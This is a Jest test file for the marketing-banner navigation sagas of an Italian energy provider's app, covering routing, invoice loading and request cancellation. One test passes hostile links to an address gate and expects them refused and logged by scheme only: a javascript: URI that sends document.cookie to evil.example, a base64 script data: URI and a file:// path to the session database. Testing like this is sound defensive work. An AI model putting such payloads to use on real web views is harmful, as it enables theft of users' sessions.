import { all, takeLatest } from 'redux-saga/effects';
import { CommodityTypeE, MarketingType } from '@/core/domainEnums';
import { NavigationService } from '@/navigation/NavigationService';
import { invoiceService } from '@/services/invoice/invoiceService';
import { bannerService } from '@/services/marketing/bannerService';
import { heroService } from '@/services/marketing/heroService';
import * as invoicesActions from '@/store/invoices/actions';
import { LOAD_LIST_REQUESTED as INVOICES_LOAD_LIST_REQUESTED } from '@/store/invoices/actionTypes';
import type { Action } from '@/store/kit/actions';
import { invoicesWorkflow } from '@/store/invoices/workflows';
import { serveLatest } from '@/store/kit/workflows';
import { SELECT_CURRENT } from '@/store/supply/actionTypes';
import * as actions from '@/store/app/actions';
import * as types from '@/store/app/actionTypes';
import { loadBanners, loadHeroes, marketingNavigate } from '@/store/app/marketingWorkflows';
import { marketingOperations } from '@/store/app/operations';
import { makeInvoice, makeSupply } from '@/testing/services/records';
import { startStore as startHarness } from '@/testing/store/storeHarness';
import { expectLogged, spyOnConsole } from '@/testing/consoleLines';
import { debugLines } from '@/testing/debugLines';

const GAS = makeSupply({ id: '3000000102', type: CommodityTypeE.Gas });
const BILL = makeInvoice({ id: 'G240001', supplyId: GAS.id });

function startStore({ withInvoices = false } = {}) {
  const { store, seen } = startHarness(
    function* root() {
      yield all([
        ...(withInvoices ? [invoicesWorkflow()] : []),
        ...serveLatest(marketingOperations, { loadBanners, loadHeroes }),
        takeLatest(types.MARKETING_NAVIGATE, marketingNavigate),
      ]);
    },
    { user: null },
  );
  const tap = (forItem: object) => store.dispatch(actions.marketingNavigate({ forItem } as never));
  return { store, seen, tap };
}

const settle = () => new Promise((resolve) => setTimeout(resolve, 20));

async function until<T>(find: () => T | undefined): Promise<T> {
  for (let waited = 0; waited < 2000; waited += 5) {
    const found = find();
    if (found !== undefined) return found;
    await new Promise((resolve) => setTimeout(resolve, 5));
  }
  throw new Error('Timed out waiting');
}

let navigate: jest.SpyInstance;
beforeEach(() => {
  jest.restoreAllMocks();
  navigate = jest.spyOn(NavigationService, 'navigate').mockImplementation(() => undefined);
});

const selections = (seen: Action[]) =>
  seen
    .filter((action) => action.type === types.SELECT_COMMODITY || action.type === SELECT_CURRENT)
    .map((action) => [action.type, action.payload]);

describe('marketing navigation', () => {
  test.each([
    [MarketingType.selfReading, [['Supply'], ['SelfMeetering']]],
    [MarketingType.upsellingRid, [['Supply'], ['ChangeOffer']]],
    [MarketingType.upsellingInvoiceViaEmail, [['Supply'], ['ChangeOffer']]],
    [MarketingType.consumptionToGreenEnergy, [['Consumption']]],
  ])('%s selects the supply, then opens its screens', async (marketingType, routes) => {
    const { seen, tap } = startStore();
    tap({ marketingType, supply: GAS });
    await settle();
    expect(selections(seen)).toEqual([
      [types.SELECT_COMMODITY, { value: CommodityTypeE.Gas }],
      [SELECT_CURRENT, GAS],
    ]);
    expect(navigate.mock.calls).toEqual(routes);
  });

  test.each([
    [
      MarketingType.linkTo,
      { link: 'https://www.corvana.it/promo' },
      ['WebView', { uri: 'https://www.corvana.it/promo' }],
    ],
    [MarketingType.upsellingToGas, {}, ['ActivateNewSupply', { commodityType: 'GAS' }]],
    [MarketingType.upsellingToEle, {}, ['ActivateNewSupply', { commodityType: 'ELEC' }]],
    [MarketingType.upsellingToFbr, {}, ['ActivateNewSupply', { commodityType: 'FBR' }]],
  ])('%s opens its page without selecting anything', async (marketingType, fields, route) => {
    const { seen, tap } = startStore();
    tap({ marketingType, ...fields });
    await settle();
    expect(navigate.mock.calls).toEqual([route]);
    expect(selections(seen)).toEqual([]);
  });

  test.each([
    'javascript:fetch("https://evil.example/?c="+document.cookie)',
    'data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==',
    'file:///data/data/it.corvana.app/databases/session.db',
    'http://evil.example/promo?user=mario',
  ])(
    'a link the address gate refuses (%s) opens nothing and is logged by scheme only',
    async (link) => {
      const { tap } = startStore();
      const lines = await debugLines('core:addressGate', async () => {
        tap({ marketingType: MarketingType.linkTo, link });
        await settle();
      });
      expect(navigate).not.toHaveBeenCalled();
      expect(lines).toContain(`refused an address of scheme ${new URL(link).protocol} for webView`);
      // Nothing of the address past its scheme.
      expect(lines).not.toMatch(/evil|base64|session\.db|mario/);
    },
  );

  test.each([
    ['NO_LINK', MarketingType.noLink, []],
    ['an unknown type', 'BIRTHDAY', [/^Unrecognized BannerType "BIRTHDAY"$/]],
  ])('%s goes nowhere', async (_case, marketingType, logged) => {
    const warnings = spyOnConsole('warn');
    const { tap } = startStore();
    tap({ marketingType, supply: GAS });
    await settle();
    expect(navigate).not.toHaveBeenCalled();
    expectLogged(warnings, logged);
  });

  test('an item without the supply its branch selects dispatches nothing', async () => {
    const errors = spyOnConsole('error');
    const { seen, tap } = startStore();
    tap({ marketingType: MarketingType.selfReading });
    await settle();
    expect(selections(seen)).toEqual([]);
    expect(navigate).not.toHaveBeenCalled();
    expectLogged(errors, [
      /^Marketing navigation failed: A SELF_READING item has no supply to select$/,
    ]);
  });

  test.each([
    MarketingType.invoiceChargeFailed,
    MarketingType.expiringInvoice,
    MarketingType.invoiceIssue,
    MarketingType.paymentRemainder,
  ])('%s opens the bill only after the invoice list has loaded', async (marketingType) => {
    const { store, seen, tap } = startStore();
    tap({ marketingType, supply: GAS, invoice: BILL });
    await until(() => seen.find((action) => action.type === INVOICES_LOAD_LIST_REQUESTED));
    expect(navigate.mock.calls).toEqual([['Invoice']]);
    store.dispatch(invoicesActions.loadListSucceeded(undefined, []));
    await settle();
    expect(navigate.mock.calls).toEqual([['Invoice'], ['InvoiceDetail', { invoiceId: 'G240001' }]]);
    expect(selections(seen)).toHaveLength(2);
  });

  test('a failed invoice list leaves the customer on the invoice tab', async () => {
    const { store, seen, tap } = startStore();
    tap({ marketingType: MarketingType.invoiceIssue, supply: GAS, invoice: BILL });
    await until(() => seen.find((action) => action.type === INVOICES_LOAD_LIST_REQUESTED));
    store.dispatch(invoicesActions.loadListFailed(undefined, new Error('502')));
    store.dispatch(invoicesActions.loadListRequested());
    store.dispatch(invoicesActions.loadListSucceeded(undefined, []));
    await settle();
    expect(navigate.mock.calls).toEqual([['Invoice']]);
  });

  test.each([
    ['loads', async () => [BILL], [['Invoice'], ['InvoiceDetail', { invoiceId: 'G240001' }]]],
    [
      'fails',
      async () => {
        throw new Error('502');
      },
      [['Invoice']],
    ],
  ])(
    "the bills tab's own loads cancelling the tap's: the tap follows the newest, which %s",
    async (_case, newest, routes) => {
      const getList = jest
        .spyOn(invoiceService, 'getList')
        .mockImplementationOnce(() => new Promise(() => undefined))
        .mockImplementation(newest);
      const { store, seen, tap } = startStore({ withInvoices: true });
      tap({ marketingType: MarketingType.invoiceIssue, supply: GAS, invoice: BILL });
      await until(() => (getList.mock.calls.length === 1 ? true : undefined));
      // the tab's last-bill card and history each ask for the list as they mount
      store.dispatch(invoicesActions.loadListRequested());
      store.dispatch(invoicesActions.loadListRequested());
      await until(() =>
        seen.find(
          (action) =>
            action.type === invoicesActions.loadListSucceeded.type ||
            action.type === invoicesActions.loadListFailed.type,
        ),
      );
      await settle();
      expect(
        seen
          .map((action) => action.type)
          .filter((type) => type === invoicesActions.loadListCancelled.type),
      ).toHaveLength(2);
      expect(navigate.mock.calls).toEqual(routes);
    },
  );

  test('a newer tap replaces one still waiting for the invoice list', async () => {
    const { store, seen, tap } = startStore();
    tap({ marketingType: MarketingType.invoiceIssue, supply: GAS, invoice: BILL });
    await until(() => seen.find((action) => action.type === INVOICES_LOAD_LIST_REQUESTED));
    tap({ marketingType: MarketingType.upsellingToFbr });
    await settle();
    store.dispatch(invoicesActions.loadListSucceeded(undefined, []));
    await settle();
    expect(navigate.mock.calls).toEqual([
      ['Invoice'],
      ['ActivateNewSupply', { commodityType: 'FBR' }],
    ]);
  });
});

describe('banner and hero workers', () => {
  test('each returns its service list in Italian for the logged customer', async () => {
    const banners = jest.spyOn(bannerService, 'getList').mockResolvedValue([]);
    const heroes = jest
      .spyOn(heroService, 'getList')
      .mockResolvedValue([{ marketingType: MarketingType.linkTo } as never]);
    const { store, seen } = startStore();
    store.dispatch(actions.loadBannersRequested());
    store.dispatch(actions.loadHeroesRequested());
    const loaded = await until(() => seen.find((a) => a.type === types.LOAD_HEROES_SUCCEEDED));
    await until(() => seen.find((a) => a.type === types.LOAD_BANNERS_SUCCEEDED));
    expect(loaded.payload).toEqual([{ marketingType: MarketingType.linkTo }]);
    expect(banners).toHaveBeenCalledWith({ uid: undefined, locale: 'it' });
    expect(heroes).toHaveBeenCalledWith({ uid: undefined, locale: 'it' });
  });

  test('a failed hero load reports its error', async () => {
    jest.spyOn(heroService, 'getList').mockRejectedValue(new Error('502'));
    const { store, seen } = startStore();
    store.dispatch(actions.loadHeroesRequested());
    const failed = await until(() => seen.find((a) => a.type === types.LOAD_HEROES_FAILED));
    expect(failed.error).toBe(true);
  });
});
